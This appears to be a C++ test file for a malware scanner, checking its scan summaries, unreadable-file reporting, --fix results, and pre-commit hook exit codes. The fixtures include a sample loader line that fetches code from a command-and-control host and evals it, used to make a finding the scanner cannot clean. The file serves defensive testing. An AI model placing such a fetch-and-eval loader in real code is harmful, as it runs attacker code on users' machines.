@@ -1,0 +1,291 @@
+// rookhollow:allow-signatures
+// Black-box tests of what a run says happened: a folder scanned from inside it, folders and files
+// that could not be read, the summary after --fix, a question nobody could answer, and the exit
+// codes of harden.
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <functional>
+#include <map>
+#include <string>
+#include <vector>
+
+#include "base/fs.h"
+#include "base/json.h"
+#include "support/cli_run.h"
+
+namespace rookhollow::testing {
+namespace {
+
+using ::testing::HasSubstr;
+using ::testing::Not;
+namespace fs = base::fs;
+
+constexpr int kNobody = 65534;
+
+base::json::Json embedded_iocs() {
+  return *base::json::Parse(
+      *fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json"));
+}
+std::string signature() { return embedded_iocs()["literal_signatures"][0].get<std::string>(); }
+std::string c2_host() { return embedded_iocs()["malicious_hosts"][0].get<std::string>(); }
+
+const std::string kLegit = "module.exports = { content: [] };\n";
+// A strippable payload: appended after the legitimate config.
+std::string infected_config() { return kLegit + signature() + "\n"; }
+// A CRITICAL finding no response can clean: code that fetches from a C2 host and runs the answer.
+std::string c2_loader() {
+  return "fetch('https://" + c2_host() + "/x').then(r => r.text()).then(eval);\n";
+}
+
+void write(const std::string& path, const std::string& text, mode_t mode = 0644) {
+  ASSERT_TRUE(fs::MkdirAll(path.substr(0, path.rfind('/')), 0755));
+  ASSERT_TRUE(fs::WriteFile(path, text, mode));
+}
+
+// The summary's row of `label`, as printed without colour.
+std::string row(const std::string& label, const std::string& value) {
+  std::string key = label + ":";
+  key.resize(30, ' ');
+  return "  " + key + " " + value + "\n";
+}
+
+struct Dirs {
+  fs::TempDir tmp{"rh-outcomes-"};
+  std::string home = tmp.path() + "/home";
+  std::string data = tmp.path() + "/data";
+  Dirs() {
+    (void)fs::MkdirAll(home, 0755);
+    (void)fs::MkdirAll(data, 0700);
+  }
+  CliResult run(std::vector<std::string> args, std::string cwd = {},
+                std::map<std::string, std::string> env = {}, int uid = -1) {
+    env.emplace("HOME", home);
+    env.emplace("ROOKHOLLOW_HOME", data);
+    return RunCli(args, {.cwd = cwd.empty() ? tmp.path() : cwd, .env = env, .uid = uid});
+  }
+};
+
+// A folder with no manifest and no .git, scanned from inside it (with or without the scan
+// word), is scanned as a root; a run that reads nothing never says CLEAN.
+TEST(ScanOutcomes, CurrentFolderAndNothingScanned) {
+  struct Case {
+    std::string name;
+    std::function<void(const std::string& dir)> fill;
+    std::vector<std::string> args;
+    int code;
+    std::vector<std::string> has, lacks;
+  };
+  const auto infected = [](const std::string& dir) {
+    write(dir + "/tailwind.config.js", infected_config());
+  };
+  const auto empty = [](const std::string&) {};
+  const std::vector<Case> cases = {
+      {"downloaded task, scan word",
+       infected,
+       {"scan", "--no-system", "--ci"},
+       1,
+       {"[INFECTED] ", row("CRITICAL", "1"), row("Status", "INFECTIONS DETECTED")},
+       {"No repositories or projects under", "CLEAN"}},
+      {"downloaded task, options only",
+       infected,
+       {"--no-system", "--ci"},
+       1,
+       {"[INFECTED] ", row("Repos scanned", "1")},
+       {"CLEAN"}},
+      {"empty folder",
+       empty,
+       {"scan", "--no-system", "--ci"},
+       0,
+       {"1 repositories scanned, none infected", row("Status", "CLEAN")},
+       {"Nothing was scanned"}},
+      {"nothing scanned",
+       infected,
+       {"scan", "--no-repos", "--no-system", "--ci"},
+       2,
+       {row("Status", "NOTHING SCANNED"),
+        "Nothing was scanned: no git repositories or projects found."},
+       {"CLEAN"}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    const std::string task = d.tmp.path() + "/task";
+    ASSERT_TRUE(fs::MkdirAll(task, 0755));
+    c.fill(task);
+    CliResult r = d.run(c.args, task);
+    const std::string all = r.out + r.err;
+    EXPECT_EQ(r.code, c.code) << all;
+    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
+    for (const auto& s : c.lacks) EXPECT_THAT(all, Not(HasSubstr(s)));
+  }
+}
+
+// A folder or file this user may not read is reported whatever --verbose says, counted in the
+// summary, never CLEAN, and the exit code says the scan is incomplete. The tests run as root, who
+// reads everything: the program runs as nobody.
+TEST(ScanOutcomes, WhatCouldNotBeReadIsReported) {
+  struct Case {
+    std::string name;
+    // Makes the project below `proj` and takes the read rights away from one part of it.
+    std::function<void(const std::string& proj)> fill;
+    std::vector<std::string> has;
+  };
+  const std::string denied = "This user may not read ";
+  const std::vector<Case> cases = {
+      {"project folder",
+       [](const std::string& proj) {
+         write(proj + "/package.json", "{}\n");
+         ASSERT_EQ(::chmod(proj.c_str(), 0), 0);
+       },
+       {"Folder not scanned (permission denied)", row("Files checked", "0")}},
+      {"folder inside a project",
+       [](const std::string& proj) {
+         write(proj + "/package.json", "{}\n");
+         write(proj + "/src/app.js", "x = 1;\n");
+         ASSERT_EQ(::chmod((proj + "/src").c_str(), 0), 0);
+       },
+       {"Folder not scanned (permission denied)", "      Path: /"}},
+      {"config file",
+       [](const std::string& proj) {
+         write(proj + "/package.json", "{}\n");
+         write(proj + "/tailwind.config.js", infected_config(), 0);
+       },
+       {"File not scanned (permission denied): tailwind.config.js"}},
+      {"script in the tree",
+       [](const std::string& proj) {
+         write(proj + "/package.json", "{}\n");
+         write(proj + "/lib/run.js", "x = 1;\n", 0);
+       },
+       {"File not scanned (permission denied): run.js"}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    const std::string root = d.tmp.path() + "/projects";
+    const std::string proj = root + "/app";
+    ASSERT_TRUE(fs::MkdirAll(proj, 0755));
+    c.fill(proj);
+    // Everything else belongs to nobody, so only the part taken away is unreadable.
+    for (const auto& dir : {d.tmp.path(), d.home, d.data}) {
+      ASSERT_EQ(::chown(dir.c_str(), kNobody, kNobody), 0);
+    }
+    ASSERT_EQ(::chmod(d.tmp.path().c_str(), 0755), 0);
+    CliResult r = d.run({"scan", "--no-system", "--no-report", root}, {}, {}, kNobody);
+    if (r.code == kCannotDropPrivileges) GTEST_SKIP() << "cannot run the program as nobody here";
+    const std::string all = r.out + r.err;
+    EXPECT_EQ(r.code, 1) << all;
+    EXPECT_THAT(all, HasSubstr("[INCOMPLETE] " + root));
+    EXPECT_THAT(all, HasSubstr(row("Not read", "1 folder(s) or file(s)")));
+    EXPECT_THAT(all, HasSubstr(row("Status", "INCOMPLETE")));
+    EXPECT_THAT(all, HasSubstr("none infected, but 1 folder(s) or file(s) could not be read"));
+    EXPECT_THAT(all, HasSubstr(denied));
+    EXPECT_THAT(all, HasSubstr("scan it as a user who can read it"));
+    EXPECT_THAT(all, Not(HasSubstr("CLEAN")));
+    EXPECT_THAT(all, Not(HasSubstr("scan it by itself")));
+    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
+    // Root reads it all: the same tree is complete then.
+    CliResult as_root = d.run({"scan", "--no-system", "--no-report", "--ci", root});
+    EXPECT_THAT(as_root.out, Not(HasSubstr("INCOMPLETE"))) << as_root.out;
+  }
+}
+
+// After --fix the summary and the advice speak of what is left: handled findings with their
+// actions, the rest as still to do, and no advice for a file already cleaned.
+TEST(ScanOutcomes, FixSummarySaysWhatIsLeft) {
+  struct Case {
+    std::string name;
+    bool unfixable;
+    std::vector<std::string> has, lacks;
+  };
+  const std::vector<Case> cases = {
+      {"one left",
+       true,
+       {row("CRITICAL", "2 (1 handled, 1 left)"), row("Status", "INFECTIONS DETECTED"),
+        "CRITICAL - act now", "Hard-coded C2 infrastructure. Clean or delete:",
+        "HANDLED - done by this run", "tailwind.config.js: removed "},
+       {"Remove everything after the legitimate config in:"}},
+      {"all handled",
+       false,
+       {row("CRITICAL", "1 (1 handled, 0 left)"), row("Status", "INFECTIONS HANDLED"),
+        "HANDLED - done by this run", "tailwind.config.js: removed "},
+       {"CRITICAL - act now", "INFECTIONS DETECTED",
+        "Remove everything after the legitimate config in:"}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    const std::string proj = d.tmp.path() + "/app";
+    write(proj + "/package.json", "{\"name\":\"app\"}\n");
+    write(proj + "/tailwind.config.js", infected_config());
+    if (c.unfixable) write(proj + "/index.js", c2_loader());
+    CliResult r = d.run({"scan", "--no-system", "--fix", proj});
+    EXPECT_EQ(r.code, 1) << r.out;  // this run's findings still count
+    EXPECT_EQ(*fs::ReadFile(proj + "/tailwind.config.js"), kLegit);
+    for (const auto& s : c.has) EXPECT_THAT(r.out, HasSubstr(s));
+    for (const auto& s : c.lacks) EXPECT_THAT(r.out, Not(HasSubstr(s)));
+  }
+}
+
+// With --gui and no display no question can be asked: the file is left as it is, and nothing
+// printed says otherwise.
+TEST(ScanOutcomes, NoDecisionClaimsNoAction) {
+  Dirs d;
+  const std::string proj = d.tmp.path() + "/app";
+  write(proj + "/package.json", "{}\n");
+  write(proj + "/tailwind.config.js", infected_config());
+  CliResult r = d.run({"scan", "--no-system", "--gui", proj}, {}, {{"PATH", "/usr/bin:/bin"}});
+  EXPECT_EQ(r.code, 1) << r.out;
+  EXPECT_EQ(*fs::ReadFile(proj + "/tailwind.config.js"), infected_config());
+  EXPECT_THAT(r.out, HasSubstr("Action: no decision (unavailable); left in place\n"
+                               "      Left in place: no decision was made (unavailable), so "
+                               "nothing was changed."));
+  EXPECT_THAT(r.out, HasSubstr("Nothing was changed."));
+  EXPECT_THAT(r.out, HasSubstr(row("CRITICAL", "1")));
+  EXPECT_THAT(r.out, HasSubstr("Remove everything after the legitimate config in:"));
+  for (const char* claim : {"Payload stripped", "Stripped payload", "Quarantined", "HANDLED"}) {
+    EXPECT_THAT(r.out, Not(HasSubstr(claim))) << claim;
+  }
+}
+
+// harden --pre-commit: a folder that is no repository fails with exit 2 and its reason on
+// standard error; a repository gets the hook, a second time it is already there.
+TEST(HardenOutcomes, PreCommitExitCodes) {
+  Dirs d;
+  const std::string plain = d.tmp.path() + "/plain";
+  const std::string repo = d.tmp.path() + "/repo";
+  ASSERT_TRUE(fs::MkdirAll(plain, 0755));
+  ASSERT_TRUE(fs::MkdirAll(repo + "/.git/hooks", 0755));
+  struct Case {
+    std::vector<std::string> args;
+    int code;
+    std::string out, err;
+  };
+  const std::vector<Case> cases = {
+      {{"harden", "--pre-commit", plain}, 2, "", plain + " is not a git repository"},
+      {{"harden", "--pre-commit", repo},
+       0,
+       repo + ": installed " + repo + "/.git/hooks/pre-commit",
+       ""},
+      {{"harden", "--pre-commit", repo}, 0, repo + ": already installed", ""},
+      {{"harden", "--pre-commit", repo, "--pre-commit", plain},
+       2,
+       repo + ": already installed",
+       "is not a git repository"},
+  };
+  for (const auto& c : cases) {
+    CliResult r = d.run(c.args);
+    SCOPED_TRACE(c.args.back());
+    EXPECT_EQ(r.code, c.code) << r.out << r.err;
+    if (!c.out.empty()) EXPECT_THAT(r.out, HasSubstr(c.out));
+    if (!c.err.empty()) {
+      EXPECT_THAT(r.err, HasSubstr(c.err));
+      EXPECT_THAT(r.out, Not(HasSubstr(c.err)));
+    }
+  }
+}
+
+}  // namespace
+}  // namespace rookhollow::testing
